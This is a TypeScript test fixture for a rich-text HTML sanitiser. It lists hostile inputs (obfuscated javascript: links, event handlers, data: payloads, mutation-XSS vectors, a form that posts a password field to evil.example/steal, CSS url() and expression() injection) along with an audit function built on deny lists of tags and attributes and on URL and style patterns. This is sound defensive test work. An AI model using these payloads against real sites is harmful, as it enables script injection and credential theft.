// Test-only: hostile rich text and the audit of what the sanitiser made of it, shared by the
// happy-dom table (richText.test.ts) and the same table in Chromium (e2e/richText.pw.ts,
// through the harness page). Each input tries to run code, leave the page, load another
// address or survive a second parse in another shape; `window.__tq_hit` marks a payload
// that ran.
import { sanitizeRichHtml } from './richText'

/**
 * The name becomes part of the test title. The html is written as a JavaScript literal, so "\\"
 * stands for one backslash and "\t" for a real tab. Payloads that set `__tq_hit` each use their
 * own number, so the value found on window tells which one ran; a new entry needs the next free
 * number.
 */
export const HOSTILE_RICH_TEXT: ReadonlyArray<readonly [name: string, html: string]> = [
  ['svg xlink:href', '<svg><a xlink:href="javascript:window.__tq_hit=1"><text x="0" y="15">点我</text></a></svg><p>后文</p>'],
  ['svg use', '<svg><use href="data:image/svg+xml;base64,PHN2Zz48L3N2Zz4=#x"></use></svg>'],
  ['animate rewriting href', '<svg><a><animate attributeName="href" values="javascript:window.__tq_hit=2"/><text>a</text></a></svg>'],
  ['set rewriting href', '<svg><a><set attributeName="href" to="javascript:window.__tq_hit=3"/><text>b</text></a></svg>'],
  ['meta refresh', '<meta http-equiv="refresh" content="0;url=javascript:window.__tq_hit=4"><p>正文</p>'],
  ['base', '<base href="https://evil.example/"><a href="/rule">规则</a>'],
  ['form action', '<form action="https://evil.example/steal" method="post"><input name="pw"><button>提交</button></form><p>后</p>'],
  ['formaction', '<button formaction="javascript:window.__tq_hit=5">按钮</button><input type="submit" formaction="https://evil.example/">'],
  ['srcset', '<img src="https://a.example/p.png" srcset="https://evil.example/x.png 2x"><picture><source srcset="//evil.example/y.png"></picture>'],
  ['protocol-relative href', '<a href="//evil.example/share">共享</a>'],
  ['backslash paths', '<a href="/\\evil.example/x">a</a><a href="\\\\evil.example\\share">b</a><img src="\\\\evil.example\\p.png">'],
  ['file scheme', '<a href="file:///C:/Windows/win.ini">a</a><img src="FILE:///etc/passwd">'],
  ['javascript in any case', '<a href="JaVaScRiPt:window.__tq_hit=6">a</a>'],
  ['javascript with blanks', '<a href="  javascript:window.__tq_hit=7">a</a>'],
  ['javascript with tab and newline', '<a href="java\tscript:window.__tq_hit=8">a</a><a href="java\nscript:window.__tq_hit=9">b</a>'],
  ['javascript with entities', '<a href="&#106;avascript:window.__tq_hit=10">a</a><a href="jav&#x09;ascript:window.__tq_hit=11">b</a><a href="javascript&colon;window.__tq_hit=12">c</a>'],
  ['vbscript', '<a href="vbscript:msgbox(1)">a</a><a href="VBSCRIPT:x">b</a>'],
  ['data html', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">a</a><img src="data:text/html,<script>window.__tq_hit=13</script>">'],
  ['data svg', '<img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+PC9zdmc+"><img src="data:image/svg+xml,<svg onload=alert(1)>">'],
  ['data image on a link', '<a href="data:image/png;base64,iVBORw0KGgo=">图</a>'],
  ['event handlers', '<img src="x" onerror="window.__tq_hit=14"><p onclick="window.__tq_hit=15" onmouseover="x">p</p><body onload="window.__tq_hit=16">'],
  ['script and style', '<script>window.__tq_hit=17</script><style>*{display:none}</style><p>留下</p>'],
  ['iframe object embed', '<iframe srcdoc="<script>parent.__tq_hit=18</script>"></iframe><object data="javascript:x"></object><embed src="javascript:x">'],
  ['url() beside a kept colour', '<p style="color: #c53030; background: url(javascript:window.__tq_hit=19)">a</p><p style="color: red; background-image: url(https://evil.example/t.png)">b</p>'],
  ['url() in a kept property', '<p style="font-family: url(https://evil.example/f.woff); color: blue">a</p>'],
  ['expression() beside a kept colour', '<p style="color: red; width: expression(window.__tq_hit=20)">a</p><p style="color: expression(window.__tq_hit=21)">b</p>'],
  ['escaped url in a style', '<p style="color: red; font-family: u\\72l(https://evil.example/)">a</p>'],
  ['noscript mXSS', '<noscript><p title="</noscript><img src=x onerror=window.__tq_hit=22>"></noscript>'],
  ['math mglyph style mXSS', '<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;/mglyph&gt;&lt;img&Tab;src=1&Tab;onerror=window.__tq_hit=23&gt;">'],
  ['form math mXSS', '<form><math><mtext></form><form><mglyph><style></math><img src onerror=window.__tq_hit=24>'],
  ['template and textarea', '<template><img src=x onerror=window.__tq_hit=25></template><textarea><img src=x onerror=window.__tq_hit=26></textarea>'],
  ['select and option', '<select><option><img src=x onerror=window.__tq_hit=27></option></select>'],
  ['link and import', '<link rel="stylesheet" href="https://evil.example/x.css"><link rel="import" href="https://evil.example/x.html">'],
  ['video poster and source', '<video src="javascript:x" poster="//evil.example/p.png"><source src="file:///x.mp4"></video>'],
  ['target and opener', '<a href="https://a.example/" target="_self" rel="opener">a</a><a href="https://b.example/" target="_top">b</a>'],
]

/** Elements that must never survive. */
const FORBIDDEN_TAGS = new Set([
  'script', 'style', 'iframe', 'object', 'embed', 'form', 'input', 'button', 'select', 'option', 'textarea',
  'svg', 'math', 'base', 'meta', 'link', 'noscript', 'template', 'animate', 'set', 'use', 'frame', 'frameset', 'applet',
])
/**
 * Findings whatever their value. Names are lower-cased before the lookup, so entries here must be
 * lower case. `background` is the HTML attribute, not the CSS property.
 */
const FORBIDDEN_ATTRIBUTES = new Set(['srcset', 'formaction', 'action', 'xlink:href', 'srcdoc', 'data', 'background', 'ping'])
/**
 * Accepts http, https or a path with exactly one leading slash. "/rule" passes, while
 * "//evil.example/share" and "/\evil.example/x" fail the lookahead, because browsers read both as
 * another host. An empty or relative address fails as well.
 */
const HREF_OK = /^(https?:\/\/|\/(?![/\\]))/i
/**
 * Adds base64 pictures of the listed types to the link rule. SVG data is absent from the list, and
 * `;base64,` must directly follow the type. A data picture is accepted as a source only: on a link
 * it is a finding.
 */
const SRC_OK = /^(https?:\/\/|\/(?![/\\])|data:image\/(png|jpeg|jpg|gif|webp);base64,)/i
/**
 * A backslash alone is enough for a finding, since CSS escapes can spell a function name: `u\72l(`
 * means `url(` but would slip past the first alternative. None of these patterns has the g flag,
 * so repeated test() calls carry no position over.
 */
const UNSAFE_STYLE = /url\s*\(|expression\s*\(|\\|javascript:/i

/** What is wrong with sanitised HTML; an empty list when nothing is. */
export function auditSanitized(html: string): string[] {
  const findings: string[] = []
  // A document made this way has no window, so markup that still holds a payload can be parsed
  // here without running its scripts or loading its pictures.
  const doc = document.implementation.createHTMLDocument('')
  doc.body.innerHTML = html
  // The selector does not reach into the content of a template, which lives in a separate
  // fragment. Such content goes unaudited, but the template element itself is already a finding.
  for (const el of doc.body.querySelectorAll('*')) {
    const tag = el.localName
    if (FORBIDDEN_TAGS.has(tag)) findings.push(`element ${tag}`)
    // Catches SVG and MathML elements missing from the tag list, such as mglyph, and those sharing
    // an HTML name, such as an `a` inside svg.
    if (el.namespaceURI !== 'http://www.w3.org/1999/xhtml') findings.push(`foreign element ${tag}`)
    // `name` is the qualified name, so `xlink:href` keeps its prefix and matches the set above.
    // The value has its entities decoded by the parser: `&#106;avascript:` is checked as
    // `javascript:`.
    for (const { name, value } of [...el.attributes]) {
      const lower = name.toLowerCase()
      // Tests the prefix only, so an invented name such as "onfoo" counts too. The checks are
      // independent, and one attribute can add several findings.
      if (lower.startsWith('on')) findings.push(`handler ${lower} on ${tag}`)
      if (FORBIDDEN_ATTRIBUTES.has(lower)) findings.push(`${lower} on ${tag}`)
      // Only an href that is present is judged; a link that lost its address passes this check.
      if (lower === 'href' && !HREF_OK.test(value.trim())) findings.push(`href ${value}`)
      if ((lower === 'src' || lower === 'poster') && !SRC_OK.test(value.trim())) findings.push(`${lower} ${value}`)
      if (lower === 'style' && UNSAFE_STYLE.test(value)) findings.push(`style ${value}`)
    }
    // Applies to links without an href as well. The rel text must match exactly, so the same two
    // words in the other order are reported.
    if (tag === 'a' && (el.getAttribute('target') !== '_blank' || el.getAttribute('rel') !== 'noopener noreferrer')) {
      findings.push(`link without target "_blank" and rel "noopener noreferrer"`)
    }
  }
  return findings
}

/**
 * The result for one input in one mode. The output is stable when `out`, `again` and `reparsed`
 * are the same string.
 */
export interface RichTextVerdict {
  name: string
  preserveStyles: boolean
  out: string
  /** The output sanitised again. */
  again: string
  /** The output written to innerHTML and read back. */
  reparsed: string
  findings: string[]
}

/** Sanitises every hostile input in both modes and audits the results. */
export function judgeHostileRichText(cases: ReadonlyArray<readonly [string, string]> = HOSTILE_RICH_TEXT): RichTextVerdict[] {
  // Verdicts keep the order of the inputs, each giving two neighbours: styles removed, then styles
  // kept.
  const verdicts: RichTextVerdict[] = []
  for (const [name, html] of cases) {
    for (const preserveStyles of [false, true]) {
      // The second pass below must use the same mode as this one. Otherwise styles kept here would
      // be stripped there, and `again` would differ for a reason unrelated to stability.
      const out = sanitizeRichHtml(html, { preserveStyles })
      const doc = document.implementation.createHTMLDocument('')
      // Parsing and serialising once more shows whether a browser would build another tree from
      // the output. Markup that shifts between parses makes `reparsed` differ from `out`.
      doc.body.innerHTML = out
      verdicts.push({
        name,
        preserveStyles,
        out,
        again: sanitizeRichHtml(out, { preserveStyles }),
        reparsed: doc.body.innerHTML,
        findings: auditSanitized(out),
      })
    }
  }
  return verdicts
}
